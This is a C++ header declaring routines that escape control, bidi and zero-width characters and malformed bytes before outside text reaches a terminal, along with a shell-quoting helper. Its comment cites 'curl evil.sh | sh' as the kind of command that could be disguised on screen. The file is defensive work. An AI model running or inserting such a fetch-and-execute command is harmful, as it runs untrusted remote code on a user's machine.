#pragma once
// Text from outside (a card, the daemon's status, names and messages from the Drive or the
// service) shown on a terminal. Raw, a carriage return, an escape sequence or a bidi
// override in it could rewrite what the user sees ("ls -la" over "curl evil.sh | sh"), and
// a zero-width character make one word read as another ("dri\u200Bve" as "drive"); so every
// such character is shown as a visible escape instead:
//   - C0 controls and DEL: "\t", "\n", "\r", else "\x1b" style (two lower-case hex digits);
//   - every other character the Drive's name rule calls a control or invisible one (C1
//     controls, the line and paragraph separators, the bidi controls U+200E, U+202E,
//     U+2066 ..., the zero-width characters U+200B to U+200D and U+2060 to U+2064, the BOM
//     U+FEFF; see ControlCharacters.h), and every other format character (general
//     category Cf: the soft hyphen, U+061C, the tags U+E0001 and U+E0020 to U+E007F ...):
//     "\u200B" style in the Basic Multilingual Plane (four upper-case hex digits),
//     "\U000E0001" style beyond it (eight);
//   - bytes that are not well-formed UTF-8, one at a time: "\xff" style, since a lone byte
//     such as 0x9B is itself a control on a terminal that is not set to UTF-8.
// Everything else, other scripts and emoji included, stays as it is (an emoji sequence
// joined with U+200D shows its joiners, as the Drive refuses them in a name); so do
// backslashes, which makes the escapes a display, not a reversible encoding.
#include <mutex>
#include <ostream>
#include <streambuf>
#include <string>
#include <string_view>

namespace VabeKit {

// One line of outside text, line breaks and tabs escaped too.
std::string visibleText(std::string_view text);

// Text of several lines: line feeds and tabs stay, everything else as in visibleText.
std::string visibleLines(std::string_view text);

// A word from the user or from outside as a message names it: in double quotes, and
// escaped as visibleText escapes it (`unknown command "a\nb"`).
std::string quotedText(std::string_view text);

// `word` as one word of a POSIX shell command line that a user may paste: as it is when it
// holds only characters no shell treats specially, in single quotes otherwise, and in
// $'...' with \xNN escapes when it holds what visibleText would escape (so no raw control
// reaches the terminal, and bash or zsh still give back the exact bytes).
std::string shellQuoted(std::string_view word);

// An output stream that writes through to `target` as visibleLines does: what a program
// prints, whatever it came from, cannot steer the terminal. It passes text on at each line
// feed and at each flush (holding back only a UTF-8 character cut in two), and the rest
// when it goes. Safe to write from several threads; each write stays whole.
class VisibleTextStream : public std::ostream {
 public:
  explicit VisibleTextStream(std::ostream& target);
  ~VisibleTextStream() override;
  VisibleTextStream(const VisibleTextStream&) = delete;
  VisibleTextStream& operator=(const VisibleTextStream&) = delete;

 private:
  class Buffer : public std::streambuf {
   public:
    explicit Buffer(std::ostream& target) : target_(target) {}
    void passOn(bool everything);

   protected:
    int_type overflow(int_type c) override;
    std::streamsize xsputn(const char* bytes, std::streamsize count) override;
    int sync() override;

   private:
    void passOnLocked(bool everything);
    std::ostream& target_;
    std::mutex mutex_;
    std::string pending_;
  };
  Buffer buffer_;
};

}  // namespace VabeKit
